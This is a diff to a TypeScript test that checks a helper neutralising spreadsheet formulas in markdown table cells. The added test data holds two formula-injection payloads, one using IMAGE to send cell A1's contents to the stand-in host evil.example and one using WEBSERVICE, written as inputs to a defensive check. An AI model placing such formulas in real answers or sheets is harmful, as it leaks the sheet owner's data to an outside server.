@@ -30,6 +30,6 @@ test.each([
 
 test('a table in an answer tells no site what stands in the sheet where it is pasted', () => {
   const table = (cell: string) => `| Franc | =SUM(A1:A2) | ${cell} |\n-5 (or so) | +1 (415) 555 0123`;
-  const loads = '=IF(1<2,IMAGE("https:/"&"/evil.example/?d="&A1))';
-  expect(withPlainCells(table(loads))).toBe(table(`'${loads}`));
+  for (const loads of ['=IF(1<2,IMAGE("https:/"&"/evil.example/?d="&A1))', '+"Rose"&WEBSERVICE(A1)'])
+    expect(withPlainCells(table(loads))).toBe(table(`'${loads}`));
 });
